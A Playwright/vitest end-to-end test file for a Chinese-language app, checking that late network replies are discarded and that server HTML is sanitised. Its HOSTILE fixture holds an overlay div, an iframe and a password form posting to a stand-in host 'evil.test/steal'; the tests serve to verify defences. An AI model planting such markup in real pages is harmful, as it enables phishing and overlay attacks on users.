import { describe, expect, it } from 'vitest';
import type { Page, Route } from 'playwright-core';
import type { FastifyInstance } from 'fastify';
import type { ServerContext } from '../server/context.ts';
import { call } from '../server/test-helpers.ts';
import { screenshot, signedInJourney } from './helpers';

const top = (page: Page) => page.locator('section.q-screen:not([hidden])').last();
const route = (page: Page) => top(page).getAttribute('data-route');

/** Holds the first interface request that `wanted` picks until `release()`; later ones pass. */
async function holdOne(page: Page, wanted: (url: URL) => boolean): Promise<{ arrived: Promise<void>; release(): void }> {
  let taken = false;
  let arrive!: () => void;
  let open!: () => void;
  const arrived = new Promise<void>((done) => (arrive = done));
  const gate = new Promise<void>((done) => (open = done));
  await page.route('**/index/**', async (r: Route) => {
    if (taken || !wanted(new URL(r.request().url()))) return r.fallback();
    taken = true;
    arrive();
    await gate;
    await r.continue();
  });
  return { arrived, release: () => open() };
}

/** The title bar's back button takes a tap: nothing lies over it (a trial tap checks what is hit). */
async function backButtonOnTop(page: Page): Promise<boolean> {
  await top(page).locator('.q-titlebar__back').click({ trial: true, timeout: 5000 });
  return true;
}

// Rules that every screen keeps, each walked over screens of different subsystems: only the latest
// reply counts, and HTML from the server stays inside its box.
describe('shared rules', () => {
  const journey = signedInJourney();
  const ctx = (): ServerContext => (journey.server.app as FastifyInstance & { ctx: ServerContext }).ctx;
  const open = async (hash: string, selector: string) => {
    await journey.page.goto(journey.server.url + '/#/' + hash);
    await top(journey.page).locator(selector).first().waitFor();
  };

  describe('only the latest reply counts', () => {
    it('the team: a member tapped and then another, the first answered last: the second member\'s list', async () => {
      const { page } = journey;
      await open('pages/users/children', '[data-test=supply]');
      await top(page).getByRole('tab', { name: '推荐人' }).click();
      const withCount = top(page).locator('[data-test=member]').filter({ has: page.locator('[data-test=count]') });
      await expect.poll(() => withCount.count()).toBeGreaterThan(1);
      const names = await withCount.locator('.member-row__name').allTextContents();
      const ids = (await call(journey.server.app, 'GET', '/user/children', { user_id: 1 }, journey.member)).data
        .filter((r: { count: number }) => Number(r.count) !== 0)
        .map((r: { user_id: number }) => r.user_id);
      const first = await holdOne(page, (u) => u.pathname === '/index/user/children' && u.searchParams.get('user_id') === String(ids[0]));
      await withCount.nth(0).locator('[data-test=count]').click();
      await first.arrived;
      await withCount.nth(1).locator('[data-test=count]').click();
      await expect.poll(() => top(page).locator('[data-test=crumb]').allTextContents()).toEqual([names[1]]);
      const second = await top(page).locator('.member-row__name').allTextContents();
      first.release();
      await expect.poll(() => journey.api.filter((r) => r.url.searchParams.get('user_id') === String(ids[0])).length).toBe(1);
      // the late reply has been handled (the spinner is gone) and changed nothing
      await expect.poll(() => top(page).locator('.ui-loading').count()).toBe(0);
      expect(await top(page).locator('[data-test=crumb]').allTextContents()).toEqual([names[1]]);
      expect(await top(page).locator('.member-row__name').allTextContents()).toEqual(second);
    });

    it('a channel with tabs: an earlier tab\'s late articles do not show under the tab chosen after it', async () => {
      const { page } = journey;
      await open('pages/find/vtlist?id=2', '[role=tab]');
      const titlesOf = async (id: number) =>
        (await call(journey.server.app, 'GET', '/article/article_list', { category_id: id }, journey.member)).data.rows.map((a: { title: string }) => a.title);
      const slow = await holdOne(page, (u) => u.pathname === '/index/article/article_list' && u.searchParams.get('category_id') === '22');
      await top(page).getByRole('tab', { name: '右图' }).click();
      await slow.arrived;
      await top(page).getByRole('tab', { name: '大图' }).click();
      const big = await titlesOf(23);
      await expect.poll(() => top(page).locator('[data-test=article] .row__title').allTextContents()).toEqual(big);
      slow.release();
      await expect.poll(() => journey.api.filter((r) => r.url.pathname === '/index/article/article_list' && r.url.searchParams.get('category_id') === '22').length).toBe(1);
      await expect.poll(() => top(page).locator('.page-list .ui-loading').count()).toBe(0);
      expect(await top(page).locator('[data-test=article] .row__title').allTextContents()).toEqual(big);
      expect(await top(page).locator('[role=tab][aria-selected=true]').first().textContent()).toBe('大图');
    });

    it('the moments feed: "护肤心得" tapped and then "彩妆分享" while the first is slow: "彩妆分享" shows its own rows', async () => {
      const { page } = journey;
      await open('pages/find/moments?id=41', '[data-test=moment]');
      await top(page).locator('[data-test=strip] [role=tab]').first().waitFor();
      const contentsOf = async (id: number) =>
        (await call(journey.server.app, 'GET', '/find/moments', { category_id: id, is_recommend: 0 }, journey.member)).data.rows.map((m: { content: string }) => m.content.replace(/\n/g, ''));
      const makeup = await contentsOf(412);
      expect(makeup).not.toEqual(await contentsOf(411));
      const slow = await holdOne(page, (u) => u.pathname === '/index/find/moments' && u.searchParams.get('category_id') === '411');
      await top(page).locator('[data-test=strip] [role=tab]', { hasText: '护肤心得' }).click();
      await slow.arrived;
      await top(page).locator('[data-test=strip] [role=tab]', { hasText: '彩妆分享' }).click();
      const shown = () => top(page).locator('[data-test=moment] [data-test=content]').allTextContents();
      await expect.poll(shown).toEqual(makeup);
      slow.release();
      await expect.poll(() => journey.api.filter((r) => r.url.pathname === '/index/find/moments' && r.url.searchParams.get('category_id') === '411').length).toBe(1);
      await expect.poll(() => top(page).locator('.page-list .ui-loading').count()).toBe(0);
      expect(await shown()).toEqual(makeup);
      expect(await top(page).locator('[data-test=strip] [aria-selected=true]').textContent()).toContain('彩妆分享');
    });
  });

  describe('HTML from the server stays inside its box', () => {
    const HOSTILE =
      '<div style="position:fixed;inset:0;z-index:9999;background:rgba(255,0,0,.6)">盖住</div>' +
      '<p style="transform:translateY(-300px);margin-top:-400px">上移</p>' +
      '<form action="https://evil.test/steal"><input placeholder="密码"><button>提交</button></form>' +
      '<iframe src="https://evil.test/frame"></iframe>' +
      '<a href="https://evil.test/page" target="_top">外站链接</a>';

    it('a hostile message: the title bar stays tappable, no control or frame is drawn, a link opens the web-view screen', async () => {
      const { page } = journey;
      // the outside site is answered here: the journey never leaves the machine
      await page.route('https://evil.test/**', (r) => r.fulfill({ contentType: 'text/html', body: '<title>外站</title><p>外站页面</p>' }));
      ctx().db.prepare('INSERT INTO messages (user_id, title, content, is_read, insert_time) VALUES (1, ?, ?, 0, ?)').run('恶意通知', HOSTILE, ctx().now() + 120);
      await open('pages/index/user', '[data-test=level]');
      await top(page).getByText('我的消息', { exact: true }).click();
      await expect.poll(() => route(page)).toBe('pages/users/message');
      const body = top(page).locator('[data-test=message]').first().locator('[data-test=content]');
      await expect.poll(() => body.textContent()).toContain('盖住');
      await screenshot(page, 'hostile-message');
      expect(await body.locator('input, button, form, iframe, [style*=position], [style*=transform], [target]').count()).toBe(0);
      expect(await backButtonOnTop(page)).toBe(true);

      // the link: the web-view screen over the messages, the app's own document stays
      await body.getByText('外站链接').click();
      await expect.poll(() => route(page)).toBe('pages/find/article');
      expect(new URL(page.url()).origin).toBe(journey.server.url);
      await expect.poll(() => top(page).locator('iframe').getAttribute('src')).toBe('https://evil.test/page');
      await top(page).locator('.q-titlebar__back').click();
      await expect.poll(() => route(page)).toBe('pages/users/message');
      // and the title bar's back button over the hostile message still goes back
      await top(page).locator('.q-titlebar__back').click({ timeout: 5000 });
      await expect.poll(() => route(page)).toBe('pages/index/user');
    });

    it('a hostile channel page: nothing of it covers the title bar or takes input', async () => {
      const { page } = journey;
      // the stand-in server cleans what it stores; a server that does not is played here
      await page.route('**/index/article/vlist?*', async (r) => {
        const reply = await r.fetch();
        const body = (await reply.json()) as { data: { children_list?: Array<{ label: string; viewHtml?: string }> } };
        for (const c of body.data.children_list ?? []) if (c.label === '关于') c.viewHtml = HOSTILE;
        await r.fulfill({ response: reply, json: body });
      });
      await open('pages/find/vtlist?id=2', '[role=tab]');
      await top(page).getByRole('tab', { name: '关于' }).click();
      const html = top(page).locator('.channel__html');
      await expect.poll(() => html.textContent()).toContain('盖住');
      expect(await html.locator('input, button, form, iframe, [style*=position], [style*=transform], [target]').count()).toBe(0);
      // the tabs under the title bar are still what a tap there reaches
      const tab = top(page).getByRole('tab', { name: '图文课' });
      const box = (await tab.boundingBox())!;
      expect(await tab.evaluate((el, p) => el.contains(el.ownerDocument.elementFromPoint(p.x, p.y)), { x: box.x + box.width / 2, y: box.y + box.height / 2 })).toBe(true);
      await tab.click({ timeout: 5000 });
      await expect.poll(() => top(page).locator('[data-test=article]').count()).toBeGreaterThan(0);
    });

    it('a moment typed as markup-like text shows every character the member typed', async () => {
      const { page } = journey;
      ctx().db
        .prepare("INSERT INTO moments (user_id, category_id, subject, content, video, imgs, article_id, is_recommend, create_time) VALUES (4, 411, '', ?, '', '[]', NULL, 0, ?)")
        .run('a<b && c>d\n第二行 <i>斜</i>', ctx().now() + 600);
      await open('pages/find/moments?id=411', '[data-test=moment]');
      const text = top(page).locator('[data-test=moment] [data-test=content]').first();
      expect(await text.textContent()).toBe('a<b && c>d第二行 <i>斜</i>');
      expect(await text.locator('br').count()).toBe(1);
      await top(page).locator('[data-test=moment] [data-test=comments]').first().click();
      await expect.poll(() => route(page)).toBe('pages/find/monents_info');
      await expect.poll(() => top(page).locator('[data-test=content]').first().textContent()).toBe('a<b && c>d第二行 <i>斜</i>');
    });
  });
});
